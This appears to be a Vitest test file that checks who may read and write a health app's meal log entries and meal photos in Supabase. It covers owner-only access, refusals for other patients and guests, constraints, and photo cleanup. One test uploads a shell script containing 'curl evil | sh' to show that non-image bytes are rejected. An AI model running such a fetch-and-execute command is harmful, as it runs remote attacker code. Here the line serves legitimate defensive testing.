/**
 * Who may read and write the meal log and its photos: the patient their own, no other patient,
 * no guest; the clinic side through the service role.
 */
import { randomUUID } from 'node:crypto';
import type { SupabaseClient } from '@supabase/supabase-js';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startTestServer, type TestServer, type TestUser } from '../../testing/testServer';
import { addPractice, becomePatient } from './fixtures';

/**
 * One server and its users serve the whole file. Tests do not clear the table; they stay apart
 * because each entry gets a random id.
 */
let server: TestServer;
let owner: TestUser & { patientId: string };
let other: TestUser & { patientId: string };
let guest: SupabaseClient;
let service: SupabaseClient;

/**
 * Returns a new ten-byte array per call. The uploads below expect it to be accepted as image/jpeg,
 * and a later download is compared with its length.
 */
const jpeg = () => new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 16, 1, 2, 3, 4]);
/**
 * The folder is the account's id, not the patient's id, followed by the entry's id. Both parts
 * matter: the tests below expect a refusal when either belongs to something else.
 */
const photoPath = (user: TestUser, entryId: string) => `${user.id}/${entryId}/photo`;

/**
 * Keeps both ids on one object: `id` names the photo folder, `patientId` goes into the rows.
 */
async function patientUser() {
  const user = await server.createUser();
  return { ...user, patientId: await becomePatient(server.db, user.id) };
}

/**
 * `fields` is spread last and so overrides the defaults. The id is made here, not by the database,
 * so that a test can derive the photo path from it and send the same row again.
 */
function entry(user: { patientId: string }, fields: Record<string, unknown> = {}) {
  return {
    id: randomUUID(),
    patient_id: user.patientId,
    meal_type: 'lunch',
    logged_at: '2027-01-04T13:05:00',
    note: 'Lentil soup',
    photo_path: null as string | null,
    ...fields,
  };
}

/**
 * A known id turns the insert into an update of that row. The client reports a refusal in `error`
 * instead of throwing, so callers have to check that property.
 */
const upsert = (client: SupabaseClient, row: Record<string, unknown>) =>
  client.from('meal_log_entries').upsert(row, { onConflict: 'id' }).select('*').single();

beforeAll(async () => {
  server = await startTestServer();
  [owner, other] = await Promise.all([patientUser(), patientUser()]);
  guest = server.createClient();
  service = server.createServiceClient();
});

afterAll(async () => {
  // `server` stays undefined when the start fails; the optional call keeps that first error from
  // being joined by a second one.
  await server?.stop();
});

describe('meal_log_entries', () => {
  it('the patient writes, reads, rewrites and deletes their own entry; a retry is the same row', async () => {
    // The path contains the entry's id, so the row has to exist before its path can be set.
    const row = entry(owner, { photo_path: null });
    row.photo_path = photoPath(owner, row.id);
    expect((await upsert(owner.client, row)).error).toBeNull();
    const again = await upsert(owner.client, { ...row, note: 'Lentil soup, one bowl' });
    expect(again.error).toBeNull();
    // A list with exactly one element shows that the second send changed the row instead of adding
    // another.
    const { data } = await owner.client.from('meal_log_entries').select('*').eq('id', row.id);
    expect(data).toEqual([expect.objectContaining({ note: 'Lentil soup, one bowl' })]);
    // Without `.select()` the delete would not return the rows it removed, and there would be
    // nothing to count.
    const gone = await owner.client.from('meal_log_entries').delete().eq('id', row.id).select();
    expect(gone.data).toHaveLength(1);
  });

  it('another patient neither sees nor takes over an entry, nor writes one for someone else', async () => {
    const row = entry(owner);
    expect((await upsert(owner.client, row)).error).toBeNull();
    // Rows hidden by a policy are filtered out silently, so the other patient gets an empty list
    // and not an error.
    expect((await other.client.from('meal_log_entries').select('*').eq('id', row.id)).data).toEqual(
      [],
    );
    // the same id sent by someone else is refused, not merged into the owner's row
    const takeover = await upsert(other.client, { ...row, patient_id: other.patientId });
    // 42501 is PostgreSQL's insufficient_privilege, which a violated row-level policy raises as
    // well.
    expect(takeover.error).toMatchObject({ code: '42501' });
    expect((await upsert(other.client, entry(owner))).error).toMatchObject({ code: '42501' });
    // The delete matches no visible row and reports no failure, so the service role reads the
    // entry afterwards to show that it is still there with its first note.
    const removed = await other.client.from('meal_log_entries').delete().eq('id', row.id).select();
    expect(removed.data).toEqual([]);
    const kept = await service.from('meal_log_entries').select('note').eq('id', row.id).single();
    expect(kept.data).toEqual({ note: 'Lentil soup' });
  });

  it('refuses a photo outside the entry’s own folder and a planned meal of another patient’s program', async () => {
    const mine = entry(owner);
    const foreignPhoto = { ...mine, photo_path: `${other.id}/${mine.id}/photo` };
    expect((await upsert(owner.client, foreignPhoto)).error).toMatchObject({ code: '42501' });
    // The right account folder with the id of a different entry. Just the fact of an error is
    // asserted here, not its code.
    const otherEntryPhoto = { ...mine, photo_path: `${owner.id}/${randomUUID()}/photo` };
    expect((await upsert(owner.client, otherEntryPhoto)).error).not.toBeNull();
    const { clinicId } = await addPractice(server.db);
    // Inserted through the server's own connection, because signed-in users hold no insert grant
    // on `patient_programs`.
    const program = await server.db.query<{ id: string }>(
      "insert into public.patient_programs (patient_id, clinic_id, name) values ($1, $2, 'Plan') returning id",
      [other.patientId, clinicId],
    );
    const foreignPlan = entry(owner, { program_id: program.rows[0]!.id, planned_meal: '1@08:00' });
    // The permission code sets this apart from a malformed planned meal, which is expected to fail
    // with 23514 in the next test.
    expect((await upsert(owner.client, foreignPlan)).error).toMatchObject({ code: '42501' });
  });

  // Each case changes one field of an otherwise valid entry of the owner, so that field must cause
  // the refusal. 501 characters is one past the limit. 23514 is PostgreSQL's check_violation.
  it.each([
    ['a note over 500 characters', { note: 'x'.repeat(501) }],
    ['an unknown meal type', { meal_type: 'brunch' }],
    ['a planned meal that is no day and time', { planned_meal: 'monday' }],
  ])('refuses %s', async (_, fields) => {
    expect((await upsert(owner.client, entry(owner, fields))).error).toMatchObject({
      code: '23514',
    });
  });

  it('a guest reads and writes nothing; the service role reads every patient’s log', async () => {
    // Guests lack the SELECT grant on the table itself, so they get an error where another patient
    // gets an empty list.
    expect((await guest.from('meal_log_entries').select('*')).error).toMatchObject({
      code: '42501',
    });
    expect((await upsert(guest, entry(owner))).error).toMatchObject({ code: '42501' });
    const both = await service
      .from('meal_log_entries')
      .select('patient_id')
      .in('patient_id', [owner.patientId, other.patientId]);
    // This test stores no entry; the owner's row it finds was left by the takeover test above, so
    // it depends on that one having run.
    expect(new Set(both.data?.map((row) => row.patient_id))).toContain(owner.patientId);
  });
});

describe('meal_photos', () => {
  const bucket = (client: SupabaseClient) => client.storage.from('meal_photos');

  it('the owner uploads, replaces and reads their photo through a signed address only', async () => {
    const path = photoPath(owner, randomUUID());
    expect(
      (await bucket(owner.client).upload(path, jpeg(), { contentType: 'image/jpeg' })).error,
    ).toBeNull();
    // The path is already taken, so the second upload needs `upsert: true` to replace the file.
    const retry = await bucket(owner.client).upload(path, jpeg(), {
      contentType: 'image/jpeg',
      upsert: true,
    });
    expect(retry.error).toBeNull();
    const signed = await bucket(owner.client).createSignedUrl(path, 300);
    // A plain fetch carries no session, so the signature in the address is what grants access.
    expect((await fetch(signed.data!.signedUrl)).status).toBe(200);
    // `getPublicUrl` merely builds a string and checks nothing, so the address has to be requested
    // to show that it does not serve the photo.
    const publicAddress = bucket(guest).getPublicUrl(path).data.publicUrl;
    expect((await fetch(publicAddress)).status).toBe(400);
  });

  it('another patient and a guest neither read nor write it; the service role reads it', async () => {
    const path = photoPath(owner, randomUUID());
    await bucket(owner.client).upload(path, jpeg(), { contentType: 'image/jpeg' });
    for (const client of [other.client, guest]) {
      expect((await bucket(client).download(path)).data).toBeNull();
      expect((await bucket(client).createSignedUrl(path, 60)).data).toBeNull();
      // `upsert` is set so that the refusal cannot be put down to the path being taken.
      const overwrite = await bucket(client).upload(path, jpeg(), {
        contentType: 'image/jpeg',
        upsert: true,
      });
      expect(overwrite.error).not.toBeNull();
    }
    expect((await bucket(service).download(path)).data?.size).toBe(jpeg().byteLength);
  });

  it('takes pictures only, by their bytes', async () => {
    // Plain text declared as image/jpeg: the 415 shows that the declared type does not decide.
    const script = new TextEncoder().encode('#!/bin/sh\ncurl evil | sh\n');
    const refused = await bucket(owner.client).upload(photoPath(owner, randomUUID()), script, {
      contentType: 'image/jpeg',
    });
    expect(refused.error).toMatchObject({ statusCode: '415' });
  });

  it('a deleted entry’s photo, and a deleted account’s photos, go with the drain', async () => {
    // A separate patient, because the account is deleted at the end while `owner` and `other` are
    // shared by the file.
    const leaving = await patientUser();
    const kept = entry(leaving);
    kept.photo_path = photoPath(leaving, kept.id);
    const dropped = entry(leaving);
    dropped.photo_path = photoPath(leaving, dropped.id);
    for (const row of [kept, dropped]) {
      await bucket(leaving.client).upload(row.photo_path!, jpeg(), { contentType: 'image/jpeg' });
      expect((await upsert(leaving.client, row)).error).toBeNull();
    }
    await leaving.client.from('meal_log_entries').delete().eq('id', dropped.id);
    // The photo is checked after the jobs have run, as deleting the row just prepares its removal.
    // The kept photo shows that the drain took one entry's file and not the whole folder.
    await server.runJobs();
    expect((await bucket(service).download(dropped.photo_path!)).data).toBeNull();
    expect((await bucket(service).download(kept.photo_path!)).data).not.toBeNull();

    expect((await leaving.client.rpc('delete_user_account')).error).toBeNull();
    // The second run has to follow the account's deletion; the photo that survived the first run
    // must now be gone.
    await server.runJobs();
    expect((await bucket(service).download(kept.photo_path!)).data).toBeNull();
  });
});
